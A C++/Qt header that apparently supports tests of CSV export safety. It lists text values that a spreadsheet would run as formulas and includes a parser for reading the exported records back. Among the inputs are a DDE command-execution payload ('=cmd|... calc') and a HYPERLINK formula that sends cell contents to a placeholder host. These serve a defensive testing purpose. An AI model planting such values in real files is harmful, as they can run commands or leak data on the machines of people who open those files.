#pragma once

// Texts that a spreadsheet would run as formulas, as they can reach the
// product's CSV files in lot numbers, IDs, names and codes, and a reader of
// those files' records for the tests that check how they were written.

#include <QList>
#include <QString>
#include <QStringList>

namespace formula_texts {

// Each begins with what starts a formula: =, +, -, @, a TAB or a CR.
inline QStringList all() {
  return {QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"보기\")"),
          QStringLiteral("+1+1"),
          QStringLiteral("-2+3"),
          QStringLiteral("@SUM(1)"),
          QStringLiteral("=cmd|' /C calc'!A0"),
          QStringLiteral("\tTAB"),
          QStringLiteral("\rCR")};
}

// The records of an RFC 4180 text (CRLF or LF line ends), each field as a
// spreadsheet reads it: quotes taken off, doubled quotes made single.
inline QList<QStringList> records(const QString& text) {
  QList<QStringList> rows;
  QStringList row;
  QString field;
  bool quoted = false;
  bool any = false;
  for (qsizetype i = 0; i < text.size(); ++i) {
    const QChar c = text.at(i);
    if (quoted) {
      if (c == QLatin1Char('"') && i + 1 < text.size() && text.at(i + 1) == QLatin1Char('"')) {
        field += c;
        ++i;
      } else if (c == QLatin1Char('"')) {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == QLatin1Char('"') && field.isEmpty()) {
      quoted = any = true;
    } else if (c == QLatin1Char(',')) {
      row << field;
      field.clear();
      any = true;
    } else if (c == QLatin1Char('\n') || (c == QLatin1Char('\r') && i + 1 < text.size() && text.at(i + 1) == QLatin1Char('\n'))) {
      if (c == QLatin1Char('\r')) {
        ++i;
      }
      row << field;
      rows << row;
      row.clear();
      field.clear();
      any = false;
    } else {
      field += c;
      any = true;
    }
  }
  if (any || !field.isEmpty()) {
    row << field;
    rows << row;
  }
  return rows;
}

}  // namespace formula_texts
